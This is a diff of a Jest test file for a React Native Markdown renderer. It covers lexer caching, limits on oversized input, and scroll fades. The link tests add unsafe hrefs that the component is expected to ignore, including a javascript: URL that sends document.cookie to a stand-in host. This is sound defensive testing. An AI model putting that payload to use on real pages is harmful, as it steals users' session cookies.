@@ -1,5 +1,4 @@
 import { fireEvent, render, screen, within } from '@testing-library/react-native';
-import { marked } from 'marked';
 import { StyleSheet, View, type TextStyle } from 'react-native';
 
 import { openUrl } from '../platform/browser';
@@ -10,6 +9,21 @@ import { Markdown, block } from './Markdown';
 jest.mock('../platform/browser', () => ({ openUrl: jest.fn(() => Promise.resolve()) }));
 jest.mock('../platform/clipboard', () => ({ setText: jest.fn() }));
 
+// The sources the lexer is handed, and a switch that makes it fail.
+const mockLexed: string[] = [];
+let mockBroken = false;
+jest.mock('marked', () => {
+  const actual = jest.requireActual('marked');
+  class Recording extends actual.Lexer {
+    blockTokens(src: string, ...rest: unknown[]) {
+      if (mockBroken) throw new Error('broken');
+      mockLexed.push(src);
+      return super.blockTokens(src, ...rest);
+    }
+  }
+  return { ...actual, Lexer: Recording };
+});
+
 const setTextMock = setText as jest.MockedFunction<typeof setText>;
 const openUrlMock = openUrl as jest.MockedFunction<typeof openUrl>;
 
@@ -18,6 +32,8 @@ const styleOf = (node: { props: { style?: unknown } }): TextStyle =>
 const show = (text: string) => render(<Markdown text={text} />);
 
 afterEach(() => {
+  mockBroken = false;
+  mockLexed.length = 0;
   jest.restoreAllMocks();
   jest.clearAllMocks();
 });
@@ -165,6 +181,9 @@ describe('links', () => {
     ['/docs/ajuda'],
     ['ajuda.md'],
     ['javascript:alert(1)'],
+    ["javascript:fetch('https://exemplo.com/?c='+document.cookie)"],
+    ['data:text/html,https://exemplo.com'],
+    ['xhttps://exemplo.com'],
     ['ftp://exemplo.com'],
   ])('to %s shows its text and does nothing', async (href) => {
     await show(`[destino](${href})`);
@@ -225,23 +244,96 @@ describe('inline kinds and text', () => {
 });
 
 describe('lexing', () => {
+  // Each test shows texts of its own: the lexed tokens of a text are shared by every view of it.
+  const unique = () => `Olá **mundo** ${Math.random()}`;
+
   it('lexes again only when the text changes', async () => {
-    const lexer = jest.spyOn(marked, 'lexer');
-    await show('Olá **mundo**');
-    await screen.rerender(<Markdown text="Olá **mundo**" />);
-    expect(lexer).toHaveBeenCalledTimes(1);
-    expect(lexer).toHaveBeenCalledWith('Olá **mundo**', expect.objectContaining({ gfm: true }));
+    const text = unique();
+    await show(text);
+    expect(mockLexed).toEqual([text]);
+    await screen.rerender(<Markdown text={(' ' + text).slice(1)} />);
+    expect(mockLexed).toHaveLength(1);
     await screen.rerender(<Markdown text="Tchau" />);
-    expect(lexer).toHaveBeenCalledTimes(2);
+    expect(mockLexed).toEqual([text, 'Tchau']);
     expect(screen.getByText('Tchau')).toBeTruthy();
   });
 
+  it('lexes a growing reply from its last block on, and a second view of it not at all', async () => {
+    const start = `# Resposta ${Math.random()}\n\nPrimeiro parágrafo.\n\nSegundo`;
+    await show(start);
+    await screen.rerender(<Markdown text={`${start} parágrafo, **agora** maior.`} />);
+    expect(mockLexed).toEqual([start, 'Segundo parágrafo, **agora** maior.']);
+    expect(screen.getByText('agora')).toBeTruthy();
+    expect(screen.getByRole('header')).toBeTruthy();
+
+    await render(<Markdown text={`${start} parágrafo, **agora** maior.`} />);
+    expect(mockLexed).toHaveLength(2);
+  });
+
   it('shows the whole text as one plain paragraph when the lexer fails', async () => {
-    jest.spyOn(marked, 'lexer').mockImplementation(() => {
-      throw new Error('broken');
-    });
+    mockBroken = true;
     await show('# não\n\n**lexado**');
     expect(screen.getByText('# não\n\n**lexado**')).toBeTruthy();
     expect(screen.queryByRole('header')).toBeNull();
+  });
+});
+
+describe('bounded replies', () => {
+  it('shows a paragraph too long to parse as its plain text, still selectable', async () => {
+    const long = 'my_var _x '.repeat(3000).trim();
+    await show(`Antes **forte**\n\n${long}`);
+    const paragraph = screen.getByText(long);
+    expect(paragraph.props.selectable).toBe(true);
+    expect(styleOf(screen.getByText('forte')).fontWeight).toBe('700');
+  });
+
+  it('draws a 2,000-level nested list without following every level', async () => {
+    await show('- '.repeat(2000) + 'fundo');
+    expect(screen.getByText(/fundo/)).toBeTruthy();
+    expect(screen.queryAllByText('•').length).toBeLessThan(20);
+  });
+});
+
+describe('sideways scrolling', () => {
+  const scrollOf = (inner: ReturnType<typeof screen.getByText>) => {
+    let node = inner.parent;
+    while (node && !node.props.onScroll) node = node.parent;
+    return node!;
+  };
+  const scrolled = (x: number) => ({
+    nativeEvent: {
+      contentOffset: { x, y: 0 },
+      contentSize: { width: 1000, height: 80 },
+      layoutMeasurement: { width: 300, height: 80 },
+    },
+  });
+  const wideTable = `| ${'Coluna | '.repeat(8)}\n|${'---|'.repeat(8)}\n| ${'1 | '.repeat(8)}`;
+  const longCode = '```\n' + 'const muitoLonga = 1; '.repeat(8) + '\n```';
+
+  it.each([
+    ['a wide table', wideTable, 'Coluna'],
+    ['a long code line', longCode, 'const muitoLonga = 1; '.repeat(8)],
+  ])('fades %s at the clipped edge, and at the other once scrolled', async (_name, text, inside) => {
+    await show(text);
+    expect(screen.getByTestId('fade-right')).toBeTruthy();
+    expect(screen.queryByTestId('fade-left')).toBeNull();
+    const scroll = scrollOf(screen.getAllByText(inside)[0]);
+
+    await fireEvent.scroll(scroll, scrolled(300));
+    expect(screen.getByTestId('fade-left')).toBeTruthy();
+    expect(screen.getByTestId('fade-right')).toBeTruthy();
+
+    await fireEvent.scroll(scroll, scrolled(700));
+    expect(screen.getByTestId('fade-left')).toBeTruthy();
+    expect(screen.queryByTestId('fade-right')).toBeNull();
+  });
+
+  it.each([
+    ['a narrow table', '| a | b |\n|---|---|\n| 1 | 2 |'],
+    ['short code', '```\nok\n```'],
+  ])('shows no fade for %s, which fits', async (_name, text) => {
+    await show(text);
+    expect(screen.queryByTestId('fade-right')).toBeNull();
+    expect(screen.queryByTestId('fade-left')).toBeNull();
   });
 });
